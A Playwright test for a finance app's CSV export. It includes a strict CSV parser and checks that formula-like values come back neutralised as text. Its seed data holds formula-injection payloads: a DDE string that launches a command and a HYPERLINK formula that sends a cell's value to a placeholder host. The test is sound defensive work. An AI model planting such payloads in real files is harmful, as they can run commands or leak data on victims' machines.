import { expect, test } from '@playwright/test';
import { readFileSync } from 'node:fs';
import type { LocalDateTime } from '../src/models/local-date-time';
import { withoutBom } from '../src/screens/history/history-csv';
import { account, browserToday, category, openAppWith, openTab, transaction } from './finance-seed';

/**
 * A strict reader of RFC 4180 records, with the separator (";") and line end ("\n") of the
 * export: a quoted field doubles its inner quotes and nothing follows its closing quote but a
 * separator or the line end; a bare field holds no quote and no carriage return; every record
 * ends with a line feed and has as many fields as the first.
 */
function readCsv(text: string): string[][] {
  const records: string[][] = [];
  let fields: string[] = [];
  let at = 0;
  const fail = (why: string) => {
    throw new Error(`CSV rusak pada karakter ${at}: ${why}`);
  };
  while (at < text.length) {
    let field = '';
    if (text[at] === '"') {
      at += 1;
      for (;;) {
        // Without this check an unclosed quote would never end the loop: past the end text[at] is
        // undefined, which is neither a quote nor a stop.
        if (at >= text.length) fail('tanda kutip tidak ditutup');
        if (text[at] === '"') {
          // A pair of quotes stands for one, a single quote closes the field. In "BCA ""Utama"""
          // the last three quotes are therefore one pair, read as a quote, and then the closing
          // one.
          if (text[at + 1] === '"') {
            field += '"';
            at += 2;
          } else {
            at += 1;
            break;
          }
        } else {
          field += text[at];
          at += 1;
        }
      }
      if (at < text.length && text[at] !== ';' && text[at] !== '\n') {
        fail('teks sesudah tanda kutip penutup');
      }
    } else {
      while (at < text.length && text[at] !== ';' && text[at] !== '\n') {
        if (text[at] === '"') fail('tanda kutip di dalam field tanpa kutip');
        if (text[at] === '\r') fail('carriage return di dalam field tanpa kutip');
        field += text[at];
        at += 1;
      }
    }
    fields.push(field);
    // A field that runs up to the end of the text has no line feed behind it, so its record is
    // incomplete.
    if (at >= text.length) fail('baris terakhir tanpa akhir baris');
    if (text[at] === '\n') {
      if (records.length > 0 && fields.length !== records[0]!.length) {
        fail(`${fields.length} field, bukan ${records[0]!.length}`);
      }
      records.push(fields);
      fields = [];
    }
    // Steps over the separator or line feed that ended the field. Two separators in a row thus
    // give an empty field between them.
    at += 1;
  }
  return records;
}

const iso = (d: LocalDateTime) =>
  `${d.year}-${String(d.month).padStart(2, '0')}-${String(d.day).padStart(2, '0')}`;

test('texts a spreadsheet would run come back from the exported file as text', async ({ page }) => {
  const today = await browserToday(page);
  const at = (hour: number) => today.plusMicros(hour * 3_600_000_000);
  const link = '=HYPERLINK("http://contoh.test/?x="&B2;"Klik")';
  await openAppWith(page, {
    accounts: [account('acc-at', '@Dompet'), account('acc-plain', 'BCA "Utama"')],
    categories: [
      category('cat-link', link),
      category('cat-minus', '-Diskon'),
      category('cat-plain', 'Bahan Baku'),
      category('cat-plus', '+Bonus', 'income'),
    ],
    transactions: [
      transaction({
        id: 'tx-dde',
        date: at(20),
        accountId: 'acc-plain',
        categoryId: 'cat-link',
        amount: 1_000,
        note: "=cmd|' /C calc'!A0",
      }),
      transaction({
        id: 'tx-tab',
        date: at(19),
        accountId: 'acc-at',
        categoryId: 'cat-minus',
        amount: 2_000,
        note: '\tgeser',
      }),
      transaction({
        id: 'tx-cr',
        date: at(18),
        type: 'income',
        accountId: 'acc-plain',
        categoryId: 'cat-plus',
        amount: 3_000,
        note: '\rbaris\nbaru',
      }),
      transaction({
        id: 'tx-plain',
        date: at(17),
        accountId: 'acc-plain',
        categoryId: 'cat-plain',
        amount: 4_000,
        note: 'Gula; "aren" = 2+3',
      }),
      transaction({
        id: 'tx-move',
        date: at(16),
        type: 'transfer',
        accountId: 'acc-at',
        toAccountId: 'acc-plain',
        amount: 5_000,
        note: "'sudah teks",
      }),
    ],
  });
  await openTab(page, 'Riwayat');

  const downloading = page.waitForEvent('download');
  await page.getByRole('button', { name: 'Ekspor CSV' }).click();
  const bytes = readFileSync((await (await downloading).path())!);
  // The file starts with the UTF-8 byte order mark; the reader takes it off.
  expect([...bytes.subarray(0, 3)]).toEqual([0xef, 0xbb, 0xbf]);
  const text = withoutBom(bytes.toString('utf8'));

  const day = iso(today);
  expect(readCsv(text)).toEqual([
    ['Tanggal', 'Jenis', 'Kategori', 'Account', 'Catatan', 'Jumlah'],
    [`${day} 20:00`, 'Pengeluaran', `'${link}`, 'BCA "Utama"', "'=cmd|' /C calc'!A0", '1000'],
    [`${day} 19:00`, 'Pengeluaran', "'-Diskon", "'@Dompet", "'\tgeser", '2000'],
    [`${day} 18:00`, 'Pemasukan', "'+Bonus", 'BCA "Utama"', "'\rbaris\nbaru", '3000'],
    [`${day} 17:00`, 'Pengeluaran', 'Bahan Baku', 'BCA "Utama"', 'Gula; "aren" = 2+3', '4000'],
    [`${day} 16:00`, 'Transfer', 'Transfer', '\'@Dompet -> BCA "Utama"', "'sudah teks", '5000'],
  ]);
  await expect(page.getByText('5 transaksi diekspor ke CSV')).toBeVisible();
});
